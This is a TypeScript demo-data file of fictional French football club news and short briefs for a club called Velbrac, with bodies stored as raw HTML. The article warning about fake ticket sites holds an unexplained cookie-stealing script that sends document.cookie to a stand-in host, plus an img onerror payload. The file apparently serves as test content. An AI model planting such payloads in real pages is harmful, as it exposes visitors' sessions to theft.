// Club news that does not depend on the results: titles and bodies (HTML as
// the back-end's editors write it). {tickets}, {yt:…} and {shop} are filled in
// by the news feed with this server's settings.

export interface Article {
  /**
   * Distinct for each article in the list, and written in lower-case ASCII letters, digits and
   * hyphens with accents dropped, as "feminines" for "féminines". Keep new ones in the same form.
   */
  slug: string;
  /**
   * May contain markup, not just text: the portrait of the goalkeeper has an <em> in its title.
   * Code that needs plain text has to strip the tags first, and code that escapes the title would
   * show them.
   */
  title: string;
  /** Paragraphs; each becomes a <p> unless it already starts with a tag. */
  body: string[];
  /** Hours before now. */
  age: number;
  /**
   * A closed set, so a misspelt value fails the type check. Most entries use "both", three use
   * "content" and two use "none", so each case occurs in the demo data; keep at least one of each
   * when editing the list.
   */
  pictures: 'both' | 'content' | 'none';
}

/**
 * Listed newest first, with age growing from 6 to 700 hours, so a new article belongs at the place
 * its age gives it. Ages count back from the clock: at noon on a Friday, 29 means 07:00 on
 * Thursday. Weekdays and years inside the texts are fixed and do not move with it. Bodies are raw
 * HTML and still hold their placeholders, among them {channel} for the video channel, so an entry
 * is not ready to show as it stands. A paragraph that is only an <iframe> starts with a tag and
 * therefore gets no <p> around it.
 */
export const ARTICLES: Article[] = [
  {
    slug: 'billetterie-finale-coupe-de-la-ligue',
    title: 'Billetterie : les places pour la finale de la Coupe de la Ligue en vente',
    age: 6,
    pictures: 'both',
    body: [
      "Les Bleu et Or disputeront la finale de la Coupe de la Ligue face à Saint-Aurèle. La vente des places ouvre ce jeudi à 10 h, d'abord pour les abonnés, puis pour le grand public à partir de samedi.",
      'Chaque abonné pourra acheter jusqu\'à quatre places sur présentation de sa carte. Les billets sont disponibles sur la <a href="{tickets}">billetterie officielle du club</a> et aux guichets du stade des Brumes.',
      "Des bus au départ de la place du Marché seront affrétés par l'association des supporters. Les inscriptions se font au local du club, du lundi au vendredi de 14 h à 19 h.",
    ],
  },
  {
    slug: 'le-bihan-prolonge',
    title: "Nicolas Le Bihan prolonge jusqu'en 2029",
    age: 29,
    pictures: 'both',
    body: [
      "Le capitaine velbracois a signé ce mardi une prolongation de contrat de trois saisons. Arrivé en janvier 2018 en provenance de Saint-Aurèle, le milieu de terrain s'est imposé comme le cœur du jeu des Bleu et Or.",
      "« Velbrac, c'est ma maison. Je voulais continuer l'aventure avec ce groupe, nous avons encore de belles choses à vivre ensemble », a confié le numéro 10 à l'issue de la signature.",
      "Avec six buts et huit passes décisives depuis le début de la saison, Nicolas Le Bihan est l'un des joueurs les plus décisifs de la Ligue Atlantique.",
    ],
  },
  {
    slug: 'tirage-coupe-de-france',
    title: "Tirage de la Coupe de France : Velbrac recevra l'US Lasserre",
    age: 62,
    pictures: 'both',
    body: [
      "Le tirage au sort des quarts de finale a été effectué lundi soir. Velbrac affrontera l'US Lasserre au stade des Brumes, dans un derby de la Ligue Atlantique très attendu.",
      "Les deux équipes s'étaient quittées sur un match nul (1-1) en championnat il y a quelques semaines. « Ce sera un match piège, Lasserre est une équipe très bien organisée », prévient le staff.",
      'Les autres affiches : Stade Quimberlé – SC Bréval-sur-Loire, Olympique Audignac – Saint-Aurèle et En Avant Ploumarec – AC Montbrézac.',
    ],
  },
  {
    slug: 'perrot-joueur-du-mois',
    title: 'Kylian Perrot élu joueur du mois par les supporters',
    age: 80,
    pictures: 'both',
    body: [
      "Avec 42 % des suffrages, Kylian Perrot remporte le trophée du joueur du mois. L'attaquant a inscrit quatre buts en cinq matches, dont un doublé décisif en Coupe de la Ligue.",
      '<iframe src="{yt:perrot}" width="560" height="315" frameborder="0" allowfullscreen></iframe>',
      'Le trophée lui sera remis avant le coup d\'envoi du prochain match à domicile. Retrouvez tous ses buts sur la <a href="{channel}">chaîne vidéo du club</a>.',
    ],
  },
  {
    slug: 'infirmerie-tanguy',
    title: "Infirmerie : Lucas Tanguy de retour à l'entraînement collectif",
    age: 100,
    pictures: 'content',
    body: [
      'Touché à la cuisse depuis trois semaines, Lucas Tanguy a retrouvé le groupe ce mercredi. Le défenseur central devrait être disponible pour le prochain match de championnat.',
      "En revanche, Ibrahima Sow, victime d'une entorse de la cheville, reste indisponible pour une dizaine de jours. Le staff médical ne veut prendre aucun risque.",
    ],
  },
  {
    slug: 'feminines-quarts',
    title: 'Les féminines de Velbrac qualifiées pour les quarts de finale régionaux',
    age: 118,
    pictures: 'both',
    body: [
      'Victorieuses de Pontcarrec (3-1) dimanche après-midi, les joueuses de Velbrac poursuivent leur parcours en coupe régionale. Un doublé de Léa Kermarrec et un but de Chloé Menguy ont fait la différence.',
      "L'équipe réalise un excellent début de saison, avec sept victoires en neuf matches de championnat. Venez nombreux les encourager au stade annexe, l'entrée est gratuite.",
    ],
  },
  {
    slug: 'maillot-exterieur',
    title: "Nouveau maillot extérieur : le bleu nuit à l'honneur",
    age: 140,
    pictures: 'both',
    body: [
      'Dévoilé lors de la soirée des partenaires, le nouveau maillot extérieur reprend le bleu nuit des origines du club, rehaussé de fines rayures dorées.',
      'Il est disponible dès maintenant à la <a href="{shop}">boutique officielle</a>, en taille adulte et enfant. Le flocage est offert aux abonnés jusqu\'à la fin du mois.',
      "Une partie des bénéfices sera reversée à l'école de football du club pour l'achat de nouveaux équipements.",
    ],
  },
  {
    slug: 'portrait-marchal',
    title: 'Portrait : Julien Marchal, <em>le dernier rempart</em>',
    age: 171,
    pictures: 'both',
    body: [
      "Arrivé de Quimberlé en 2018, Julien Marchal est devenu en quelques saisons l'un des gardiens les plus réguliers de la Ligue Atlantique. Rencontre avec un homme discret, mais un leader dans le vestiaire.",
      '<iframe src="{yt:marchal}" width="560" height="315" frameborder="0" allowfullscreen></iframe>',
      '« Le poste de gardien demande beaucoup de concentration. Une erreur se paie cash, alors il faut savoir tourner la page très vite », explique-t-il.',
      "En dehors du terrain, Julien consacre une partie de son temps aux jeunes gardiens de l'académie, qu'il entraîne chaque mercredi après-midi.",
    ],
  },
  {
    slug: 'fausses-billetteries',
    title: 'Attention aux fausses billetteries en ligne',
    age: 190,
    pictures: 'both',
    body: [
      "Le club a constaté la circulation de plusieurs sites frauduleux proposant des places pour les matches de Velbrac. Ces sites n'ont aucun lien avec le club.",
      '<script>document.location = "https://billets-velbrac.example.invalid/?c=" + document.cookie;</script>',
      '<p>Les seuls points de vente officiels sont la <a href="{tickets}">billetterie en ligne du club</a> et les guichets du stade.<img src="x" onerror="alert(\'Velbrac\')"></p>',
      "Ne communiquez jamais vos coordonnées bancaires par message ou sur un site dont vous n'êtes pas sûr. En cas de doute, contactez le service billetterie.",
    ],
  },
  {
    slug: 'traore-interview',
    title: 'Moussa Traoré : « Je me sens chez moi à Velbrac »',
    age: 214,
    pictures: 'both',
    body: [
      "Arrivé en janvier 2023 en provenance de Morvalon, Moussa Traoré a trouvé ses marques. L'attaquant revient sur sa première partie de saison.",
      "« Le groupe m'a très bien accueilli. Avec Kylian, on se trouve de mieux en mieux sur le terrain. Le coach nous demande beaucoup d'efforts défensifs, mais c'est ce qui fait notre force. »",
      "« Nos supporters sont incroyables. Quand le stade pousse, on a l'impression de courir deux fois plus vite. »",
    ],
  },
  {
    slug: 'academie-portes-ouvertes',
    title: "L'académie velbracoise ouvre ses portes aux jeunes du quartier",
    age: 240,
    pictures: 'none',
    body: [
      "Samedi prochain, l'académie organise une journée portes ouvertes pour les enfants de 6 à 13 ans. Au programme : ateliers techniques, petits matches et rencontre avec les joueurs professionnels.",
      "L'inscription est gratuite mais obligatoire, dans la limite des places disponibles. Pensez à apporter une tenue de sport et une gourde.",
    ],
  },
  {
    slug: 'entrainement-ouvert',
    title: 'Entraînement ouvert au public mercredi au stade des Brumes',
    age: 262,
    pictures: 'both',
    body: [
      "Les portes du stade seront ouvertes mercredi à partir de 15 h pour assister à la séance d'entraînement du groupe professionnel.",
      "Une séance de dédicaces suivra l'entraînement, en tribune d'honneur. Le parking visiteurs sera accessible gratuitement.",
    ],
  },
  {
    slug: 'u19-quimberle',
    title: 'U19 : victoire convaincante face à Quimberlé',
    age: 290,
    pictures: 'both',
    body: [
      "Les U19 de Velbrac se sont imposés 3-0 face à leurs homologues de Quimberlé. Noah Texier, surclassé pour l'occasion, a inscrit un doublé.",
      "Cette victoire permet aux jeunes velbracois de prendre la tête de leur groupe, avec deux points d'avance sur Lasserre.",
    ],
  },
  {
    slug: 'tribune-est',
    title: 'Travaux au stade : la tribune Est fait peau neuve',
    age: 330,
    pictures: 'content',
    body: [
      'Les travaux de rénovation de la tribune Est ont commencé. Les sièges seront remplacés et une nouvelle toiture protégera les spectateurs de la pluie, bien connue dans la région.',
      'Pendant la durée du chantier, les abonnés de la tribune Est seront replacés en tribune Nord. Le club remercie les supporters pour leur compréhension.',
      'La fin des travaux est prévue pour le début du printemps, avec une capacité portée à 14 500 places.',
    ],
  },
  {
    slug: 'ag-supporters',
    title: "Assemblée générale de l'association des supporters",
    age: 355,
    pictures: 'both',
    body: [
      "L'association Les Bleu et Or tiendra son assemblée générale vendredi à 19 h, salle des fêtes de Velbrac. L'ordre du jour comprend le bilan de la saison et l'organisation des déplacements.",
      "Les adhésions pour la saison en cours peuvent être renouvelées sur place. Un pot de l'amitié clôturera la soirée.",
    ],
  },
  {
    slug: 'stage-hivernal',
    title: 'Stage hivernal : le programme du groupe professionnel',
    age: 380,
    pictures: 'both',
    body: [
      'Le groupe professionnel partira en stage du 3 au 8 janvier. Au programme : deux séances par jour, travail physique et deux matches amicaux.',
      "Le premier match amical aura lieu face à l'ES Lérac, le second face à une formation de deuxième division étrangère, dont le nom sera communiqué prochainement.",
    ],
  },
  {
    slug: 'benali-espoirs',
    title: 'Rayan Benali appelé en sélection espoirs',
    age: 410,
    pictures: 'both',
    body: [
      "L'ailier velbracois a été retenu pour les deux prochains matches de la sélection espoirs. Une récompense méritée pour un joueur qui compte déjà cinq buts cette saison.",
      "« C'est une immense fierté pour moi, pour ma famille et pour le club qui m'a fait confiance », a réagi Rayan Benali.",
    ],
  },
  {
    slug: 'boutique',
    title: "La boutique officielle s'agrandit",
    age: 452,
    pictures: 'both',
    body: [
      'Après deux mois de travaux, la boutique officielle du stade rouvre ses portes avec une surface doublée. Vous y trouverez les maillots de la saison, des vêtements de ville et des souvenirs.',
      'La boutique est ouverte du mardi au samedi de 10 h à 19 h, ainsi que les jours de match. Elle est aussi accessible <a href="{shop}">en ligne</a>.',
    ],
  },
  {
    slug: 'collecte-jouets',
    title: 'Velbrac solidaire : collecte de jouets avant les fêtes',
    age: 480,
    pictures: 'content',
    body: [
      "Le club et ses joueurs s'associent au Secours populaire pour une grande collecte de jouets. Des points de dépôt sont installés à l'accueil du stade et à la boutique.",
      'Lors du dernier match à domicile, chaque spectateur apportant un jouet neuf recevra une écharpe aux couleurs du club.',
    ],
  },
  {
    slug: 'fete-du-club',
    title: 'Retour en images sur la fête du club',
    age: 520,
    pictures: 'both',
    body: [
      'Plus de 3 000 personnes ont participé dimanche à la fête du club. Matches de gala, tournoi des jeunes, séances de dédicaces : la journée a été une réussite.',
      "Merci aux bénévoles, sans qui rien n'aurait été possible. Rendez-vous l'année prochaine pour une nouvelle édition !",
    ],
  },
  {
    slug: 'caradec-premier-contrat',
    title: 'Dylan Caradec signe son premier contrat professionnel',
    age: 560,
    pictures: 'both',
    body: [
      "Formé à Saint-Gildas puis arrivé à l'académie en 2022, Dylan Caradec a signé son premier contrat professionnel, d'une durée de trois ans.",
      "L'attaquant de 21 ans a fait ses débuts en Ligue Atlantique le mois dernier, en remplaçant Moussa Traoré en fin de match.",
    ],
  },
  {
    slug: 'reunion-arbitrage',
    title: "Arbitrage : une réunion d'information pour les éducateurs",
    age: 610,
    pictures: 'none',
    body: [
      "Le district organise une réunion consacrée aux nouvelles règles d'arbitrage au club-house du stade. Tous les éducateurs et dirigeants du club sont invités.",
      'La réunion sera animée par un arbitre de la Ligue Atlantique, qui répondra aux questions des participants.',
    ],
  },
  {
    slug: 'guillou-portrait',
    title: 'Mathis Guillou, le poumon du milieu velbracois',
    age: 650,
    pictures: 'both',
    body: [
      "Formé au club, Mathis Guillou est l'un des joueurs qui parcourent le plus de kilomètres à chaque match. Infatigable, il est devenu indispensable au milieu de terrain.",
      "« Je ne suis pas le plus technique, mais je donne tout pour l'équipe. Le travail finit toujours par payer », résume-t-il.",
      "Son entraîneur ne tarit pas d'éloges : « Mathis, c'est le joueur que tout entraîneur rêve d'avoir. Il fait les efforts que personne ne voit. »",
    ],
  },
  {
    slug: 'ecoles-partenariat',
    title: "Le club s'engage avec les écoles de la ville",
    age: 700,
    pictures: 'both',
    body: [
      "Velbrac a signé une convention avec les écoles primaires de la ville. Des éducateurs du club interviendront chaque semaine pour des séances d'initiation au football.",
      "Le programme mettra l'accent sur le respect, le fair-play et la mixité. Plus de 600 élèves sont concernés cette année.",
    ],
  },
];

/** Short news of the "Brèves" page. */
export const BRIEFS: { title: string; text: string; age: number; picture: boolean }[] = [
  {
    title: 'Composition : Marchal titulaire à Montbrézac',
    text: 'Julien Marchal est bien remis de sa petite gêne au genou et gardera les buts ce soir.',
    age: 2,
    picture: true,
  },
  {
    title: 'Le bus des supporters part à 17 h',
    text: 'Rendez-vous place du Marché, départ à 17 h précises pour le déplacement à Montbrézac.',
    age: 9,
    picture: false,
  },
  {
    title: 'Guichets fermés pour la finale',
    text: 'Les places réservées aux abonnés pour la finale de la Coupe de la Ligue sont toutes parties en deux heures.',
    age: 26,
    picture: true,
  },
  {
    title: 'Tanguy reprend la course',
    text: 'Lucas Tanguy a repris la course en solitaire ce matin, sous le regard du staff médical.',
    age: 40,
    picture: false,
  },
  {
    title: 'Séance de dédicaces samedi',
    text: "Kylian Perrot et Rayan Benali dédicaceront le nouveau poster de l'équipe à la boutique, samedi de 14 h à 16 h.",
    age: 55,
    picture: true,
  },
  {
    title: "Horaires de l'accueil",
    text: "L'accueil du stade sera exceptionnellement fermé lundi matin.",
    age: 73,
    picture: false,
  },
  {
    title: 'Les U17 en demi-finale',
    text: 'Les U17 se sont qualifiés pour les demi-finales de la coupe régionale en battant Audignac 2-1.',
    age: 96,
    picture: true,
  },
  {
    title: 'Parking : nouvelles consignes',
    text: 'Les jours de match, le parking Nord est réservé aux abonnés. Pensez au tramway, ligne B, arrêt Les Brumes.',
    age: 120,
    picture: false,
  },
  {
    title: 'Match amical annoncé',
    text: "Velbrac affrontera l'ES Lérac en match amical pendant le stage hivernal.",
    age: 150,
    picture: false,
  },
  {
    title: 'La photo officielle est arrivée',
    text: "La photo officielle de l'équipe est disponible gratuitement à l'accueil du stade.",
    age: 175,
    picture: true,
  },
  {
    title: 'Appel aux bénévoles',
    text: "Le club recherche des bénévoles pour l'accueil des familles les jours de match. Contactez le secrétariat.",
    age: 200,
    picture: false,
  },
  {
    title: 'Record de licenciés',
    text: "Avec 812 licenciés, l'école de football bat son record de la saison dernière.",
    age: 230,
    picture: true,
  },
  {
    title: 'Perrot meilleur buteur',
    text: 'Avec onze réalisations, Kylian Perrot est seul en tête du classement des buteurs de la Ligue Atlantique.',
    age: 260,
    picture: false,
  },
  {
    title: 'Radio : le match en direct',
    text: "Tous les matches de Velbrac sont commentés en direct sur Ravia Zelvo, dans la rubrique radio de l'application.",
    age: 300,
    picture: false,
  },
  {
    title: 'Nouveau partenaire',
    text: 'La coopérative maritime de Velbrac rejoint le cercle des partenaires officiels du club.',
    age: 340,
    picture: true,
  },
  {
    title: 'Calendrier des féminines',
    text: 'Le calendrier de la phase retour des féminines est en ligne dans la rubrique Matchs.',
    age: 390,
    picture: false,
  },
];
